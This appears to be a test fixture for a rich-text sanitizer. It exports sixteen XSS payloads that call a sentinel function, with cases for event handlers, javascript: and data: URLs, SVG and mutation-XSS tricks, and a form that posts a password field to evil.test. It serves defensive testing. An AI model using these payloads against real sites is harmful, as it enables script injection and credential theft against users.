// Markup that tries to run script or escape the page: the rich-text view must render none of it
// executable. Shared by the unit test (jsdom) and the browser test (Chromium). A payload calls
// window.__pwned() if it ever runs.
export const payloads = [
  '<img src="https://x.test/a.png" onerror="__pwned()">',
  '<p onclick="__pwned()" onmouseover="__pwned()">hi</p>',
  '<a href="javascript:__pwned()">link</a>',
  '<a href=" JaVaScRiPt:__pwned()">link</a>',
  '<a href="data:text/html,<script>__pwned()</script>">link</a>',
  '<script>__pwned()</script>',
  '<iframe srcdoc="<script>parent.__pwned()</script>" onload="__pwned()"></iframe>',
  '<svg onload="__pwned()"><script>__pwned()</script></svg>',
  '<svg><a xlink:href="javascript:__pwned()"><text>x</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__pwned()>',
  '<form action="https://evil.test"><input name="pw"><button>go</button></form>',
  '<style>body{display:none}</style><div>x</div>',
  '<img src="x" onerror="__pwned()">',
  '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x">',
  '<details open ontoggle="__pwned()">x</details>',
  '<noscript><p title="</noscript><img src=x onerror=__pwned()>">',
]
